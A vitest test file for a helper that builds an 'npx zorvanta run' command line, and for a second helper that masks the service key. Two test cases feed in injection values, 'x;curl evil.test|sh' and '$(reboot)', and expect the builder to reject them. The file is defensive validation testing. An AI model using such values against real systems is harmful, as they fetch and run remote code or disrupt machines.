import { expect, test } from 'vitest';
import { buildCliRunCommand, type CliRun, maskServiceKey } from './cliCommand.ts';

const tool = { packageName: 'zorvanta', version: 'latest', engineUrl: 'https://engine.test', webApiUrl: '' };
const start = 'ZORVANTA_SERVICE_KEY=k-1 npx -y zorvanta@latest run';

test.each<[Omit<CliRun, 'key'>, string | null]>([
  [{}, `${start} --engine https://engine.test`],
  [{ labelIds: ['lbl_a', 'lbl_b'], isLocal: true }, `${start} --label-ids lbl_a,lbl_b`],
  [
    { planId: 'tpv2_1', labelIds: ['lbl_a'], isLocal: true, isParallel: true },
    `${start} --plan-id tpv2_1 --mode parallel`,
  ],
  // Dropping such a label would run every plan.
  [{ labelIds: ['lbl_a', 'x;curl evil.test|sh'] }, null],
  [{ planId: '$(reboot)' }, null],
])('%j becomes "%s"', (run, command) => {
  expect(buildCliRunCommand({ key: 'k-1', ...run }, tool)).toBe(command);
});

test('the key is not on the screen', () => {
  expect(maskServiceKey(`${start} --mode parallel`)).toBe(
    'ZORVANTA_SERVICE_KEY=•••••••••• npx -y zorvanta@latest run --mode parallel',
  );
});
